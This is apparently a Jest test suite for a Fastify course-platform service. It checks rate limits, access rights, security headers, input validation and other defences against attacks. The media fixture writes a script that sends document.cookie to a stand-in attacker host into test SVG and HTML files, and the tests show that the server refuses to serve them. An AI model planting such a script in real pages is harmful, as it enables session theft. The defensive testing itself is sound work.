import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';

import type { FastifyInstance, InjectOptions } from 'fastify';

import { buildServer, type ServerOptions } from '../src/app';
import { FailureLimiter } from '../src/auth/failureLimiter';
import { hashPassword } from '../src/auth/passwords';
import { DOC_VIEWER_PATH, PDFJS_PREFIX } from '../src/http/docViewer';
import { MATHJAX_PREFIX } from '../src/http/mathJaxLibrary';
import { API_PREFIX } from '../src/settings';
import { ana, bruno } from './helpers';

// Attacks on the service and the answers that stop them, each from the client address it
// would come from (`remoteAddress`), in-process.

const built: FastifyInstance[] = [];
// `splice(0)` empties the list while handing over its servers, so each one is closed once and the
// next test starts with an empty list.
afterEach(async () => {
  await Promise.all(built.splice(0).map((server) => server.close()));
});

/**
 * `options` is spread last, so a test can override even `logger`.
 */
async function service(options: ServerOptions = {}): Promise<FastifyInstance> {
  const server = await buildServer({ logger: false, ...options });
  built.push(server);
  return server;
}

/**
 * `url` is sent as given, so an API path has to go through `api` first; paths such as
 * `/dev/outbox` or `/media/...` are used bare.
 */
interface Hit {
  method?: InjectOptions['method'];
  url: string;
  from?: string;
  token?: string;
  body?: object;
  headers?: Record<string, string>;
}

/**
 * A `token` is written after `headers`, so it wins over an `authorization` given there; without a
 * token the helper adds no such header. `inject` serializes an object payload as JSON and sets the
 * content type to match.
 */
function hit(server: FastifyInstance, { method = 'GET', url, from, token, body, headers }: Hit) {
  return server.inject({
    method,
    url,
    remoteAddress: from ?? '127.0.0.1',
    headers: { ...headers, ...(token === undefined ? {} : { authorization: `Bearer ${token}` }) },
    ...(body === undefined ? {} : { payload: body }),
  });
}

/**
 * The parameter hides the imported `path` module inside this function.
 */
const api = (path: string) => API_PREFIX + path;

const signInFrom = (server: FastifyInstance, from: string, email: string, password: string) =>
  hit(server, {
    method: 'POST',
    url: api('/auth/login'),
    from,
    body: { email, password, application: 'mobile' },
  });

async function tokenOf(server: FastifyInstance, email: string, password: string) {
  const answer = await signInFrom(server, '10.9.9.9', email, password);
  expect(answer.statusCode).toBe(200);
  return (answer.json() as { access_token: string }).access_token;
}

const registration = (n: number, fields: Record<string, string> = {}) => {
  const email = `estudante${n}@ataque.example`;
  return {
    name: 'Estudante Atacante',
    email,
    emailConfirmation: email,
    password: 'segredo1',
    phone: '(11) 90000-0000',
    mustCreatePassword: true,
    terms: true,
    page: 'home',
    newsSubscriber: false,
    ...fields,
  };
};

const register = (server: FastifyInstance, from: string, body: object) =>
  hit(server, { method: 'POST', url: api('/user'), from, body });

describe('sessions', () => {
  it('ends the session of the token on sign-out, and only that one', async () => {
    const server = await service();
    // Two sign-ins of one account, awaited in order, give two tokens. The second is signed out,
    // and the first must go on working, which shows that sign-out ends one session and not all of
    // the user's.
    const [kept, ended] = [
      await tokenOf(server, ana.email, ana.password),
      await tokenOf(server, ana.email, ana.password),
    ];
    const me = (token: string) => hit(server, { method: 'POST', url: api('/auth/me'), token });
    expect((await me(ended)).statusCode).toBe(200);

    const out = await hit(server, { method: 'POST', url: api('/auth/logout'), token: ended });
    expect(out.statusCode).toBe(204);
    expect((await me(ended)).statusCode).toBe(401);
    expect((await me(kept)).statusCode).toBe(200);
    // Signing out again, or with no token, names no session.
    const again = await hit(server, { method: 'POST', url: api('/auth/logout'), token: ended });
    expect(again.statusCode).toBe(401);
    expect((await hit(server, { method: 'POST', url: api('/auth/logout') })).statusCode).toBe(401);
  });
});

describe('registration and hashing limits', () => {
  it('takes 5 registrations an hour from one address, and others from elsewhere', async () => {
    // The server reads its time from this variable through `now`, so the test can move an hour
    // ahead without waiting.
    let now = Date.UTC(2025, 2, 10, 12);
    const server = await service({ now: () => now });
    const statuses = [];
    // Sent one after another so that the order of the statuses is fixed: n = 0 to 4 fill the
    // default limit of 5, and n = 5 is answered 429.
    for (let n = 0; n < 6; n += 1)
      statuses.push((await register(server, '10.0.0.1', registration(n))).statusCode);
    expect(statuses).toEqual([201, 201, 201, 201, 201, 429]);
    const refused = await register(server, '10.0.0.1', registration(7));
    // The clock has not moved since the first registration, so the whole window is left: 3,600,000
    // ms are 3600 seconds.
    expect(refused.headers['retry-after']).toBe('3600');
    expect((await register(server, '10.0.0.2', registration(8))).statusCode).toBe(201);
    // Exactly one window length later the old entries no longer count, so the boundary itself is
    // already open.
    now += 60 * 60 * 1000;
    expect((await register(server, '10.0.0.1', registration(9))).statusCode).toBe(201);
  });

  it('answers 503 with Retry-After when the expected wait is too long, and counts nothing', async () => {
    const server = await service({ hashLimit: { concurrent: 1, maxWaitMs: 0 } });
    const answers = await Promise.all(
      ['10.0.1.1', '10.0.1.2', '10.0.1.3'].map((from) =>
        signInFrom(server, from, ana.email, ana.password),
      ),
    );
    expect(answers.map((answer) => answer.statusCode)).toEqual([200, 503, 503]);
    expect(answers[1].headers['retry-after']).toBe('1');
    // A refused attempt was never checked: it does not count as a failure.
    for (let n = 0; n < 5; n += 1) {
      expect((await signInFrom(server, '10.0.1.3', ana.email, ana.password)).statusCode).toBe(200);
    }
  });
});

describe('sign-in limits', () => {
  // Low enough for three failures to reach it. Each test below sets it for a single rule, so that
  // a 429 can be traced to that rule.
  const quick = { max: 3, windowMs: 60_000 };

  it('locks out only the address that tried wrong passwords for an e-mail', async () => {
    const server = await service();
    // Five failures fill the default limit for one pair of e-mail and address.
    for (let n = 0; n < 5; n += 1) {
      expect((await signInFrom(server, '10.0.2.66', ana.email, 'errada')).statusCode).toBe(401);
    }
    // The password is right this time, so the 429 shows that the limit holds whatever the password
    // is.
    expect((await signInFrom(server, '10.0.2.66', ana.email, ana.password)).statusCode).toBe(429);
    // The same address may still sign in another student, and Ana from her own.
    expect((await signInFrom(server, '10.0.2.66', bruno.email, bruno.password)).statusCode).toBe(
      200,
    );
    expect((await signInFrom(server, '10.0.2.7', ana.email, ana.password)).statusCode).toBe(200);
  });

  it('limits one address over every e-mail it tries', async () => {
    const server = await service({ loginRateLimit: { address: quick } });
    // Each e-mail fails only once, so no pair of e-mail and address comes near its own limit; the
    // sum over the address is what reaches 3.
    for (const email of ['a@x.example', 'b@x.example', 'c@x.example']) {
      expect((await signInFrom(server, '10.0.3.1', email, 'errada')).statusCode).toBe(401);
    }
    expect((await signInFrom(server, '10.0.3.1', ana.email, ana.password)).statusCode).toBe(429);
    expect((await signInFrom(server, '10.0.3.2', ana.email, ana.password)).statusCode).toBe(200);
  });

  it('caps the failures of one account from everywhere, far above the pair limit', async () => {
    const server = await service({ loginRateLimit: { account: quick } });
    // One failure from each of three addresses. The fourth address has none of its own, so its 429
    // comes from the count kept for Ana's account.
    for (const from of ['10.0.4.1', '10.0.4.2', '10.0.4.3']) {
      expect((await signInFrom(server, from, ana.email, 'errada')).statusCode).toBe(401);
    }
    expect((await signInFrom(server, '10.0.4.4', ana.email, ana.password)).statusCode).toBe(429);
  });
});

describe('access rights to a course', () => {
  // These paths name a course by its `crs-` id, while the load and details routes below take the
  // name without that prefix.
  const redacao = '/courses/crs-redacao-nota-mil';
  const extensivo = '/courses/crs-extensivo-enem';
  // Bruno has no module of the additional course and follows another regular course.
  const refusals: [string, Hit, number][] = [
    ['load of an additional course', { url: '/courses/redacao-nota-mil/load' }, 403],
    ['program of an additional course', { url: `${redacao}/programs/prg-red-01` }, 403],
    [
      'content of an additional course',
      { url: `${redacao}/programs/prg-red-01/content/cnt-red-01-01` },
      403,
    ],
    [
      'done mark in an additional course',
      {
        method: 'POST',
        url: `${redacao}/mark/content/cnt-red-01-01/done`,
        body: { program: 'prg-red-01' },
      },
      403,
    ],
    ['load of a regular course not followed', { url: '/courses/extensivo-enem/load' }, 403],
    ['program of a regular course not followed', { url: `${extensivo}/programs/prg-ext-03` }, 403],
    [
      'answer in a regular course not followed',
      {
        method: 'POST',
        url: `${extensivo}/content/cnt-ext-01-03/exercises/exr-fa-05/verify`,
        body: { status: 'correct', answer: ['exr-fa-05-c'], time: 1000 },
      },
      403,
    ],
    ['the catalogue', { url: '/courses' }, 200],
    ['the syllabus of a course not open', { url: '/courses/redacao-nota-mil/details' }, 200],
    ['a discipline route', { url: '/lessons/funcao-afim-coeficientes' }, 200],
  ];
  // Reordered to name, status, request because `it.each` fills `%s` and `%i` from the arguments in
  // their order.
  it.each(refusals.map(([name, request, status]) => [name, status, request] as const))(
    '%s answers %i to a student without the right',
    async (_case, status, request) => {
      const server = await service();
      const token = await tokenOf(server, bruno.email, bruno.password);
      // `url` and `token` come after the spread, so the prefixed path replaces the bare one from
      // the table.
      const answer = await hit(server, { ...request, url: api(request.url), token });
      expect(answer.statusCode).toBe(status);
    },
  );

  // These three requests also stand in the table of refusals. That they answer 200 for Ana shows
  // that Bruno's 403 comes from his rights and not from a mistyped path or body.
  it.each<[string, Hit]>([
    ['load of her additional course', { url: '/courses/redacao-nota-mil/load' }],
    ['program of her regular course', { url: `${extensivo}/programs/prg-ext-03` }],
    [
      'answer in her regular course',
      {
        method: 'POST',
        url: `${extensivo}/content/cnt-ext-01-03/exercises/exr-fa-05/verify`,
        body: { status: 'correct', answer: ['exr-fa-05-c'], time: 1000 },
      },
    ],
  ])('the %s answers 200 to a student with the right', async (_case, request) => {
    const server = await service();
    const token = await tokenOf(server, ana.email, ana.password);
    const answer = await hit(server, { ...request, url: api(request.url), token });
    expect(answer.statusCode).toBe(200);
  });
});

describe('headers', () => {
  let webRoot: string;
  beforeAll(() => {
    // A temporary folder with a minimal page frees the test from needing a finished web build;
    // `mkdtempSync` adds random characters to the prefix, so runs side by side do not share it.
    webRoot = mkdtempSync(path.join(tmpdir(), 'quorvi-web-'));
    writeFileSync(path.join(webRoot, 'index.html'), '<!doctype html><title>Quorvi</title>');
  });
  afterAll(() => rmSync(webRoot, { recursive: true, force: true }));

  // The folder holds only `index.html`, yet `/cadastro` must answer 200 as well, with the same
  // headers as the root page.
  it.each(['/', '/cadastro'])('keeps the page %s out of other sites’ frames', async (url) => {
    const server = await service({ webRoot });
    const answer = await hit(server, { url });
    expect(answer.statusCode).toBe(200);
    const policy = String(answer.headers['content-security-policy']);
    for (const directive of ["frame-ancestors 'self'", "object-src 'none'", "base-uri 'self'"]) {
      expect(policy).toContain(directive);
    }
    expect(answer.headers['x-frame-options']).toBe('SAMEORIGIN');
    expect(answer.headers['referrer-policy']).toBe('same-origin');
  });

  it('runs the document viewer in an opaque origin, its library and media open to it', async () => {
    const server = await service();
    // Encoding keeps the whole address, with its own colon and slashes, as the value of the one
    // `url` parameter.
    const viewer = await hit(server, {
      url: `${DOC_VIEWER_PATH}?url=${encodeURIComponent('http://127.0.0.1/media/pdf/a.pdf')}`,
    });
    expect(viewer.headers['content-security-policy']).toBe('sandbox allow-scripts');
    // A page sandboxed without `allow-same-origin` has an opaque origin, for which browsers send
    // `Origin: null`. The library and the media must therefore allow it explicitly, or the viewer
    // could not load them.
    const origin = { origin: 'null' };
    const library = await hit(server, { url: `${PDFJS_PREFIX}pdf.min.mjs`, headers: origin });
    expect(library.headers['access-control-allow-origin']).toBe('*');
    const media = await hit(server, { url: '/media/img/curso-intensivo.png', headers: origin });
    expect(media.headers['access-control-allow-origin']).toBe('*');
  });

  it.each<[string, Hit]>([
    ['a user record', { method: 'POST', url: '/auth/me', token: 'own' }],
    ['progress', { url: '/myarea/courses', token: 'own' }],
    ['a refusal', { method: 'POST', url: '/auth/me' }],
    ['a path that names nothing', { url: '/nothing' }],
  ])('keeps %s of the API out of every cache', async (_case, request) => {
    const server = await service();
    // `'own'` in the table is only a marker: a row that has it gets a fresh token of Ana's, which
    // replaces the marker in the request below, and a row without it sends none.
    const token =
      request.token === undefined ? undefined : await tokenOf(server, ana.email, ana.password);
    const answer = await hit(server, { ...request, url: api(request.url), token });
    expect(answer.headers['cache-control']).toBe('no-store');
  });
});

describe('names and e-mails', () => {
  // The characters are written as escapes because they are invisible or would reorder the text on
  // screen. The last row puts one in both e-mail fields and expects `email`, which is checked
  // before the confirmation.
  it.each<[string, Record<string, string>, string]>([
    ['a NUL in the name', { name: 'Ana\u0000 Souza' }, 'name'],
    ['an escape sequence in the name', { name: '\u001b[31mAna Souza' }, 'name'],
    ['a bidi override in the name', { name: 'Ana \u202eazuoS' }, 'name'],
    ['DEL in the name', { name: 'Ana Sou\u007fza' }, 'name'],
    ['a C1 control in the name', { name: 'Ana Sou\u0085za' }, 'name'],
    [
      'a bidi override in the e-mail',
      { email: 'ana\u202e@x.example', emailConfirmation: 'ana\u202e@x.example' },
      'email',
    ],
  ])('refuses %s with a message for its field', async (_case, fields, field) => {
    const server = await service();
    const answer = await register(server, '10.0.5.1', registration(1, fields));
    expect(answer.statusCode).toBe(400);
    // Compares the whole body, so an additional property in the answer would fail the test as
    // well.
    expect(answer.json()).toEqual({
      statusCode: 400,
      error: 'Bad Request',
      message: expect.stringMatching(/caracteres não permitidos/),
      field,
    });
  });

  // The counterpart of the refusals: the character check must not turn away ordinary Portuguese
  // names.
  it('takes accented letters, apostrophes and hyphens', async () => {
    const server = await service();
    const body = registration(2, { name: "João D'Ávila-Luz" });
    expect((await register(server, '10.0.5.2', body)).statusCode).toBe(201);
  });
});

describe('development outbox', () => {
  it.each<[string, number]>([
    ['127.0.0.1:8080', 200],
    ['localhost:8080', 200],
    ['[::1]:8080', 200],
    ['rebound.attacker.example:8080', 404],
    ['127.0.0.1.attacker.example', 404],
  ])('answers the Host %s with %i', async (host, status) => {
    const server = await service({ devOutbox: true });
    const answer = await hit(server, { url: '/dev/outbox', headers: { host } });
    expect(answer.statusCode).toBe(status);
  });
});

describe('recovery code check', () => {
  // The quickest of each: a loaded machine only ever makes a check slower, never quicker.
  const quickest = (values: number[]) => Math.min(...values);

  it('takes as long for an e-mail with a live code as for one without', async () => {
    const server = await service({ recoveryRateLimit: { max: 100, windowMs: 60_000 } });
    const forgot = await hit(server, {
      method: 'POST',
      url: api('/password/forgout'),
      body: { email: ana.email },
    });
    expect(forgot.statusCode).toBe(200);
    const timeOf = async (email: string) => {
      const started = process.hrtime.bigint();
      const answer = await hit(server, {
        method: 'POST',
        url: api('/password'),
        body: { email, code: 'x' },
      });
      expect(answer.statusCode).toBe(400);
      return Number(process.hrtime.bigint() - started) / 1e6;
    };
    const times = { live: [] as number[], none: [] as number[], unknown: [] as number[] };
    // Interleaved, so that a slower moment of the machine falls on all three. Four wrong tries
    // leave Ana's code live.
    for (let round = 0; round < 4; round += 1) {
      times.live.push(await timeOf(ana.email));
      times.none.push(await timeOf(bruno.email));
      times.unknown.push(await timeOf('ninguem@quorvi.example'));
    }
    // Before, the check took about 1 ms without a code and 50 ms with one.
    expect(quickest(times.none)).toBeGreaterThan(quickest(times.live) / 2);
    expect(quickest(times.unknown)).toBeGreaterThan(quickest(times.live) / 2);
  });
});

// A class of students with one password, inserted without a hash each.
async function classOf(server: FastifyInstance, count: number, password = 'turma1234') {
  const passwordHash = await hashPassword(password);
  return Array.from({ length: count }, (_, n) => {
    const email = `aluno${n}@turma.example`;
    server.context.repos.users.insert({
      name: `Aluno ${n}`,
      email,
      passwordHash,
      phone: '(11) 90000-0000',
      newsSubscriber: false,
      createdAt: Date.now(),
    });
    return { email, password };
  });
}

const statusesOf = (answers: { statusCode: number }[]) => answers.map((a) => a.statusCode);
const range = (count: number) => Array.from({ length: count }, (_, n) => n);

// Each row: an attack that worked before, and what answers it now.
describe('attacks', () => {
  it('a class behind one address all signs in at once: attempts in progress are no failures', async () => {
    // Before: 200 students behind a school address met 429 Retry-After 900, and 503 beyond
    // 32 waiting hashes.
    const server = await service({ hashLimit: { concurrent: 2 } });
    const students = await classOf(server, 60);
    const answers = await Promise.all(
      students.map(({ email, password }) => signInFrom(server, '10.3.0.1', email, password)),
    );
    expect(new Set(statusesOf(answers))).toEqual(new Set([200]));
  });

  it('a loop of right passwords from a dozen addresses leaves the others signing in', async () => {
    // Before: the loop filled the hash queue, and 92–99 % of the others got 503.
    const server = await service({ hashLimit: { concurrent: 2 } });
    const students = await classOf(server, 20);
    let looping = true;
    let loopAnswers = 0;
    const loop = async (from: string) => {
      while (looping) {
        await signInFrom(server, from, ana.email, ana.password);
        loopAnswers += 1;
        await new Promise((resolve) => setImmediate(resolve));
      }
    };
    // Eight loops from each of the dozen addresses.
    const loops = range(96).map((n) => loop(`10.4.0.${(n % 12) + 1}`));
    const answers = await Promise.all(
      students.map(({ email, password }, n) =>
        signInFrom(server, `10.5.0.${n + 1}`, email, password),
      ),
    );
    looping = false;
    await Promise.all(loops);
    expect(new Set(statusesOf(answers))).toEqual(new Set([200]));
    expect(loopAnswers).toBeGreaterThan(12);
  });

  it('wrong passwords from 21 addresses slow an account down without locking its owner out', async () => {
    // Before: 5 wrong passwords from each of 21 addresses locked Ana out for an hour, anywhere.
    let now = Date.UTC(2025, 2, 10, 12);
    const server = await service({ now: () => now });
    expect((await signInFrom(server, '10.6.0.100', ana.email, ana.password)).statusCode).toBe(200);
    for (const n of range(21)) {
      for (let tries = 0; tries < 5; tries += 1) {
        now += 1000;
        const answer = await signInFrom(server, `10.6.1.${n + 1}`, ana.email, 'errada');
        expect([401, 429]).toContain(answer.statusCode);
      }
    }
    // From where she signed in before, at once; from a new address, after a bounded wait.
    expect((await signInFrom(server, '10.6.0.100', ana.email, ana.password)).statusCode).toBe(200);
    const elsewhere = await signInFrom(server, '10.6.9.9', ana.email, ana.password);
    expect(elsewhere.statusCode).toBe(429);
    const wait = Number(elsewhere.headers['retry-after']);
    expect(wait).toBeLessThanOrEqual(15 * 60);
    now += wait * 1000;
    expect((await signInFrom(server, '10.6.9.9', ana.email, ana.password)).statusCode).toBe(200);
  });

  it('the delay for an account grows with each failure past the first ten', async () => {
    let now = Date.UTC(2025, 2, 10, 12);
    const server = await service({ now: () => now });
    const waits: number[] = [];
    for (const n of range(14)) {
      const answer = await signInFrom(server, `10.7.0.${n + 1}`, bruno.email, 'errada');
      if (answer.statusCode === 429) waits.push(Number(answer.headers['retry-after']));
      else expect(answer.statusCode).toBe(401);
      if (answer.statusCode === 429) {
        now += Number(answer.headers['retry-after']) * 1000;
        expect(
          (await signInFrom(server, `10.7.0.${n + 1}`, bruno.email, 'errada')).statusCode,
        ).toBe(401);
      }
    }
    expect(waits).toEqual([1, 2, 4, 8]);
  });

  it('a code request from elsewhere keeps the owner’s live code, and others’ wrong codes leave it', async () => {
    // Before: another request replaced her code; four wrong codes from other addresses blocked
    // her right one for 15 minutes.
    const server = await service();
    const forgot = (from: string) =>
      hit(server, {
        method: 'POST',
        url: api('/password/forgout'),
        from,
        body: { email: ana.email },
      });
    const check = (from: string, code: string) =>
      hit(server, {
        method: 'POST',
        url: api('/password'),
        from,
        body: { email: ana.email, code },
      });
    expect((await forgot('10.8.0.1')).statusCode).toBe(200);
    const code = server.context.outbox.list(ana.email)[0].code!;
    expect((await forgot('10.8.6.6')).statusCode).toBe(200);
    const [reminder] = server.context.outbox.list(ana.email);
    expect(reminder.code).toBeUndefined();
    expect(reminder.text).not.toMatch(/\d{6}/);

    const wrong = code === '000000' ? '111111' : '000000';
    for (const n of range(4)) expect((await check(`10.8.7.${n + 1}`, wrong)).statusCode).toBe(400);
    expect((await check('10.8.0.1', code)).statusCode).toBe(200);
  });

  it('wrong codes are limited per address, whatever the e-mail', async () => {
    const server = await service();
    const check = (email: string) =>
      hit(server, {
        method: 'POST',
        url: api('/password'),
        from: '10.9.0.1',
        body: { email, code: '1' },
      });
    const statuses = [];
    for (const email of [
      ana.email,
      bruno.email,
      'a@x.example',
      'b@x.example',
      'c@x.example',
      ana.email,
    ])
      statuses.push((await check(email)).statusCode);
    expect(statuses).toEqual([400, 400, 400, 400, 400, 429]);
  });

  describe('media', () => {
    let mediaRoot: string;
    beforeAll(() => {
      mediaRoot = mkdtempSync(path.join(tmpdir(), 'quorvi-media-'));
      const script = '<script>fetch("https://evil.example/?t=" + document.cookie)</script>';
      writeFileSync(
        path.join(mediaRoot, 'evil.svg'),
        `<svg xmlns="http://www.w3.org/2000/svg">${script}</svg>`,
      );
      writeFileSync(path.join(mediaRoot, 'page.html'), script);
      writeFileSync(path.join(mediaRoot, 'page.xhtml'), script);
      writeFileSync(path.join(mediaRoot, 'cover.png'), 'png');
    });
    afterAll(() => rmSync(mediaRoot, { recursive: true, force: true }));

    it.each([
      // Before: each ran script at the app's origin.
      ['an SVG with a script', '/media/evil.svg'],
      ['an HTML page', '/media/page.html'],
      ['an XHTML page', '/media/page.xhtml'],
      ['a test page of the formula library', `${MATHJAX_PREFIX}test/index.html`],
      ['a sample page of the formula library', `${MATHJAX_PREFIX}test/sample.html`],
    ])('%s is not served', async (_case, url) => {
      const server = await service({ mediaRoot });
      expect((await hit(server, { url })).statusCode).toBe(404);
    });

    it('serves pictures as pictures, never sniffed', async () => {
      const server = await service({ mediaRoot });
      const answer = await hit(server, { url: '/media/cover.png' });
      expect(answer.statusCode).toBe(200);
      expect(answer.headers['x-content-type-options']).toBe('nosniff');
      expect(answer.headers['content-type']).toBe('image/png');
    });
  });

  describe('writes of one account', () => {
    const verify = (token: string, answer: string[]) =>
      hit(server!, {
        method: 'POST',
        url: api('/courses/crs-extensivo-enem/content/cnt-ext-01-03/exercises/exr-fa-05/verify'),
        token,
        body: { status: 'correct', answer, time: 1000 },
      });
    let server: FastifyInstance | undefined;

    it.each<[string, number, (token: string) => ReturnType<typeof hit>]>([
      // Before: 5,000-character messages and 50-id answers in a loop grew the database by
      // 219 MB in 10 s.
      [
        'a feedback message past 5,000 characters',
        413,
        (token) =>
          hit(server!, {
            method: 'POST',
            url: api('/user-feedback'),
            token,
            body: { message: 'a'.repeat(5001) },
          }),
      ],
      [
        'an answer naming one alternative 50 times',
        400,
        (token) => verify(token, Array(50).fill('exr-fa-05-c')),
      ],
      [
        'an answer naming one alternative twice',
        400,
        (token) => verify(token, ['exr-fa-05-c', 'exr-fa-05-c']),
      ],
    ])('%s is refused with %i', async (_case, status, send) => {
      server = await service();
      const token = await tokenOf(server, ana.email, ana.password);
      expect((await send(token)).statusCode).toBe(status);
    });

    it('a loop of feedback or answers is refused with 429 past the account’s share', async () => {
      server = await service({ writeLimits: { answers: { max: 3, windowMs: 60_000 } } });
      const token = await tokenOf(server, ana.email, ana.password);
      const feedback = [];
      for (const n of range(11)) {
        feedback.push(
          (
            await hit(server, {
              method: 'POST',
              url: api('/user-feedback'),
              token,
              body: { message: `Oi ${n}` },
            })
          ).statusCode,
        );
      }
      expect(feedback).toEqual([...Array(10).fill(201), 429]);
      const answers = [];
      for (let n = 0; n < 4; n += 1)
        answers.push((await verify(token, ['exr-fa-05-c'])).statusCode);
      expect(answers).toEqual([200, 200, 200, 429]);
      // Another student's writes are her own.
      const other = await tokenOf(server, bruno.email, bruno.password);
      const own = await hit(server, {
        method: 'POST',
        url: api('/user-feedback'),
        token: other,
        body: { message: 'Oi' },
      });
      expect(own.statusCode).toBe(201);
    });
  });

  it('a flood of 60,000 addresses costs each request constant work, in bounded memory', () => {
    // Before: past 10,000 keys every request swept the whole map, 20 ms each at 60,000.
    let now = 0;
    const limiter = new FailureLimiter({ max: 5, windowMs: 15 * 60_000 }, () => now, 50_000);
    for (const n of range(60_000)) {
      now += 15;
      limiter.record([`10.${n >> 16}.${(n >> 8) & 255}.${n & 255}`]);
    }
    const started = performance.now();
    for (const n of range(2000)) {
      limiter.retryAfterMs([`172.16.${n >> 8}.${n & 255}`]);
      limiter.record([`172.16.${n >> 8}.${n & 255}`]);
    }
    const perRequestMs = (performance.now() - started) / 2000;
    expect(perRequestMs).toBeLessThan(0.5);
    // The keys written longest ago went first; the newest still count.
    expect(limiter.count('10.0.0.0')).toBe(0);
    expect(limiter.count('172.16.7.207')).toBe(1);
  });

  it('an IPv6 client counts as its /64, whatever address of it each try comes from', async () => {
    const server = await service({ loginRateLimit: { address: { max: 3, windowMs: 60_000 } } });
    for (const n of range(3)) {
      const answer = await signInFrom(
        server,
        `2001:db8:1:2::${n + 1}`,
        `x${n}@x.example`,
        'errada',
      );
      expect(answer.statusCode).toBe(401);
    }
    expect(
      (await signInFrom(server, '2001:db8:1:2:ffff::9', ana.email, ana.password)).statusCode,
    ).toBe(429);
    expect((await signInFrom(server, '2001:db8:1:3::1', ana.email, ana.password)).statusCode).toBe(
      200,
    );
  });

  it('an e-mail typed composed or decomposed is one account', async () => {
    // Before: "josé" with é and with e + U+0301 made two accounts.
    const server = await service();
    const composed = 'jos\u00e9@x.example';
    const decomposed = 'jose\u0301@x.example';
    const body = (email: string) => registration(0, { email, emailConfirmation: email });
    expect((await register(server, '10.10.0.1', body(composed))).statusCode).toBe(201);
    expect((await register(server, '10.10.0.2', body(decomposed))).statusCode).toBe(409);
    expect((await signInFrom(server, '10.10.0.3', decomposed, 'segredo1')).statusCode).toBe(200);
  });

  it.each([
    ['zero-width spaces', '\u200b\u200b\u200b'],
    ['a line separator', 'Ana\u2028Souza'],
    ['a byte-order mark inside', 'Ana\ufeffSouza'],
    ['Hangul fillers', '\u3164\u3164'],
    ['no letter at all', '12345 ...'],
  ])('a name of %s is refused', async (_case, name) => {
    // Before: accepted, and shown as an empty or broken name.
    const server = await service();
    const answer = await register(server, '10.11.0.1', registration(3, { name }));
    expect(answer.statusCode).toBe(400);
    expect(answer.json()).toMatchObject({ field: 'name' });
  });
});
